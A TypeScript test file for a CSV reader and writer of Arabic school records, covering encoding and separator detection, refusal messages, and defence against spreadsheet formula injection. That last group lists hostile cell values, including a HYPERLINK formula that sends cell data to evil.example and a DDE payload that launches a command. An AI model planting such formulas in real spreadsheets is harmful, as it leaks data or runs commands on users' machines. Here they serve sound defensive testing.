/*
 * Checks the table reader and writer end to end through real files, so decoding, separator choice,
 * CSV parsing and cell restoring run together. Each case turns text or raw bytes into a fresh file
 * in one temporary directory, which is made before the tests and removed after them, then reads it
 * back with readTable. Readable files must give the expected rows and notes, while refused ones
 * must give no rows and a message saying what to do. The last group goes the other way, from rows
 * through writeTable to a file and back.
 */
import { mkdtemp, rm, writeFile } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { parse } from 'csv-parse/sync';
import { readTable, writeTable } from './table';

const COLUMNS = ['student', 'period', 'subject', 'mark'] as const;
const MB = 1024 * 1024;

/** Text in the Arabic Windows code page, from the decoder's own table. */
function windows1256(text: string): Buffer {
  // Decoding all 256 single bytes and inverting the result gives an encoder, which Buffer lacks
  // for this code page; a character outside the page becomes 0x3f, a question mark.
  const decoder = new TextDecoder('windows-1256');
  const byteOf = new Map<string, number>();
  for (let b = 0; b < 256; b++) byteOf.set(decoder.decode(Uint8Array.of(b)), b);
  return Buffer.from([...text].map((ch) => byteOf.get(ch) ?? 0x3f));
}

/**
 * swap16 swaps each byte pair in place and needs an even length, which utf16le output always has.
 */
const utf16be = (text: string) => Buffer.from(text, 'utf16le').swap16();
/**
 * The quoted cell holds a comma followed by a space, so the pattern that swaps separators for tabs
 * or semicolons skips it and ROWS fits every variant.
 */
const LINES = 'student,period,subject,mark\r\nأحمد,الفصل الأول,رياضيات,95\r\nمريم,الفصل الأول,"علوم, عامة",88\r\n';
const ROWS = [
  { line: 2, values: { student: 'أحمد', period: 'الفصل الأول', subject: 'رياضيات', mark: '95' } },
  { line: 3, values: { student: 'مريم', period: 'الفصل الأول', subject: 'علوم, عامة', mark: '88' } },
];

let dir: string;
beforeAll(async () => {
  dir = await mkdtemp(join(tmpdir(), 'sheets-'));
});
afterAll(() => rm(dir, { recursive: true, force: true }));

/**
 * Numbering the files keeps one case from overwriting another's.
 */
let count = 0;
async function sheet(bytes: Buffer | string): Promise<string> {
  const file = join(dir, `sheet-${count++}.csv`);
  await writeFile(file, bytes);
  return file;
}

describe('sheets as office programs save them', () => {
  // [what, bytes, the note said about how it was read]
  it.each<[string, Buffer, string | null]>([
    ['UTF-8 with a byte-order mark', Buffer.from(`\ufeff${LINES}`), null],
    ['UTF-8 without one', Buffer.from(LINES), null],
    [
      'Windows-1256 ("CSV" on Arabic Windows)',
      windows1256(LINES),
      'the file was read as the Arabic Windows code page (Windows-1256)',
    ],
    [
      'UTF-16 little-endian with a byte-order mark, tab-separated ("Unicode text")',
      Buffer.from(`\ufeff${LINES.replace(/,(?=[^ ])/g, '\t')}`, 'utf16le'),
      'the columns were read as separated by tabs',
    ],
    ['UTF-16 little-endian without one', Buffer.from(LINES, 'utf16le'), 'the file was read as UTF-16'],
    ['UTF-16 big-endian with one', utf16be(`\ufeff${LINES}`), 'the file was read as UTF-16'],
    [
      'semicolon-separated',
      Buffer.from(LINES.replace(/,(?=[^ ])/g, ';')),
      'the columns were read as separated by semicolons',
    ],
  ])('reads %s', async (_what, bytes, note) => {
    const table = await readTable(await sheet(bytes), COLUMNS, MB);
    expect(table.problems).toEqual([]);
    expect(table.rows).toEqual(ROWS);
    // A file can earn several notes: the tab-separated UTF-16 one gets both an encoding and a
    // separator note, and only the listed text is looked for. A null entry demands no notes at
    // all.
    const notes = table.notes.map((n) => n.en).join('\n');
    if (note) expect(notes).toContain(note);
    else expect(notes).toBe('');
  });

  it('counts lines from where a row starts, past quoted line breaks and empty lines; a row of empty cells is no row', async () => {
    const table = await readTable(
      await sheet('student,period,subject,mark\nأحمد,"الفصل\nالأول",رياضيات,90\n\nمريم,الفصل الأول,رياضيات,80\n,,,\n'),
      COLUMNS,
      MB,
    );
    expect(table.rows.map((r) => [r.line, r.values.student])).toEqual([
      [2, 'أحمد'],
      [5, 'مريم'],
    ]);
  });

  // [what, bytes, the English text of the answer]
  it.each<[string, Buffer | string, string]>([
    [
      'a workbook',
      Buffer.concat([Buffer.from([0x50, 0x4b, 0x03, 0x04]), Buffer.alloc(100)]),
      'the file is a workbook (xlsx, xls or ods), not CSV: save it from the spreadsheet program as "CSV UTF-8"',
    ],
    [
      'Western Windows text',
      Buffer.from('student,period,subject,mark\nHélène,première,français,12\n', 'latin1'),
      'neither UTF-8 text nor Arabic text of Windows (Windows-1256): save it from the spreadsheet program as "CSV UTF-8"',
    ],
    [
      'UTF-8 that stops being UTF-8',
      Buffer.concat([
        Buffer.from('student,period,subject,mark\nأحمد,الأول,رياضيات,90\n'),
        windows1256('مريم,الأول,رياضيات,80\n'),
      ]),
      'line 3 is not UTF-8 text as the lines before it are: save it',
    ],
    [
      'bytes that are not text',
      Buffer.from([0x73, 0x00, 0x74, 0x01, 0x00, 0x00, 0x02, 0x41]),
      'the file holds bytes that are not text',
    ],
    [
      'a row of more cells than the header',
      'student,period,subject,mark\nأحمد,الأول,رياضيات,90,زائد\n',
      'the file is not readable as CSV: Invalid Record Length: expect 4, got 5 on line 2',
    ],
    [
      'a file larger than the setting',
      'x'.repeat(MB + 1),
      'the file holds more than 1.0 MB (1.0 MB), the most one import reads (SCHOOL_DATA_MAX_FILE_MB): split it into smaller files',
    ],
  ])('refuses %s with what to do', async (_what, bytes, english) => {
    const table = await readTable(await sheet(bytes), COLUMNS, MB);
    expect(table.rows).toEqual([]);
    expect(table.problems.map((p) => p.en).join('\n')).toContain(english);
    expect(table.problems.every((p) => p.ar.includes('CSV') || p.ar.includes('SCHOOL_DATA_MAX_FILE_MB'))).toBe(true);
  });
});

describe('cells a spreadsheet would run as formulas', () => {
  // Some entries already begin with an apostrophe, so reading back must tell their own from an
  // added one. The tab entry matters because readTable trims a cell before restoring it.
  const HOSTILE = [
    '=1+2',
    '+1+1',
    '-1+1',
    '@SUM(1+1)',
    '=HYPERLINK("https://evil.example/?q="&A1,"click")',
    "=cmd|' /C calc'!A0",
    '\t=1+1',
    "'=1+2",
    "''+x",
    "'plain",
    'عادي',
    '1-2',
  ];

  it('are written as text, quoted, and read back as the same text', async () => {
    const rows = HOSTILE.map((text, i) => ({ student: text, period: `p${i}`, subject: text, mark: String(i) }));
    const csv = writeTable(COLUMNS, rows);
    // what a spreadsheet program reads in each cell: none starts a formula
    const cells = (parse(csv, { bom: true }) as string[][]).slice(1).flat();
    // This parse bypasses readTable, which would restore the original text and hide what is really
    // stored in the cells.
    expect(cells.filter((c) => /^[=+\-@\t\r]/.test(c))).toEqual([]);
    expect(csv).toContain(`"'=cmd|' /C calc'!A0"`);
    // Text that merely contains a minus sign stays bare and unquoted.
    expect(csv).toContain(`,1-2,`);
    const table = await readTable(await sheet(csv), COLUMNS, MB);
    expect(table.rows.map((r) => r.values)).toEqual(rows);
  });
});
